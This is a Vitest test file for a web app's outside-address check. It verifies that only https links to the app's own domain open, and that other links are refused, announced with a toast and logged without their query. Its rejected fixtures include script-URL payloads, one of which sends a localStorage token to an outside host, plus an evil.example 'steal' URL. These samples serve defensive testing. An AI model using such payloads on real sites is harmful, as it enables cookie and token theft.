// @vitest-environment happy-dom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { RString } from '../translation/messages';
import { setPlatformToast, type PlatformToast } from '../platform/toast';
import { checkedOutsideAddress, openOutsideAddress } from './outside_address';
import { logger } from '../foundation/logger';

describe('the outside-address check', () => {
  it.each([
    ['https://www.chengchuan.example/pay?trade=1', true],
    ['https://chengchuan.example/', true],
    ['  https://help.chengchuan.example/a  ', true],
    ['http://www.chengchuan.example/pay', false],
    ['javascript:alert(document.cookie)', false],
    ['JavaScript:alert(1)', false],
    ['data:text/html,<script>1</script>', false],
    ['https://evil.example/pay', false],
    ['https://evilchengchuan.example/', false],
    ['https://chengchuan.example.evil.example/', false],
    ['https://user:pw@www.chengchuan.example/', false],
    ['//www.chengchuan.example/x', false],
    ['', false],
  ])('%s passes: %s', (raw, passes) => {
    expect(checkedOutsideAddress(raw) !== null).toBe(passes);
  });
});

describe('opening an outside address', () => {
  afterEach(() => vi.restoreAllMocks());

  function spies() {
    const shown: string[] = [];
    setPlatformToast({ show: (t) => shown.push(t), cancel: () => {} } satisfies PlatformToast);
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const lines: string[] = [];
    const printer = logger.printer;
    logger.printer = (l) => lines.push(l);
    return { shown, open, lines, restore: () => (logger.printer = printer) };
  }

  it('opens an allowed address without an opener', () => {
    const s = spies();
    expect(openOutsideAddress('https://www.chengchuan.example/pay?trade=7', 'pay')).toBe(true);
    s.restore();
    expect(s.open).toHaveBeenCalledWith(
      'https://www.chengchuan.example/pay?trade=7',
      '_blank',
      'noopener,noreferrer',
    );
    expect(s.shown).toEqual([]);
  });

  it.each([
    ['javascript:fetch("//x/?t="+localStorage.token)', 'javascript:'],
    ['https://evil.example/steal?token=abc&trade=7', 'https://evil.example/steal'],
  ])('refuses %s with a toast and logs it without its query', (raw, logged) => {
    const s = spies();
    expect(openOutsideAddress(raw, 'pay')).toBe(false);
    s.restore();
    expect(s.open).not.toHaveBeenCalled();
    expect(s.shown).toEqual([RString.outside_address_refused]);
    expect(s.lines.join('\n')).toContain(logged);
    expect(s.lines.join('\n')).not.toMatch(/abc|trade=7|localStorage/);
  });
});
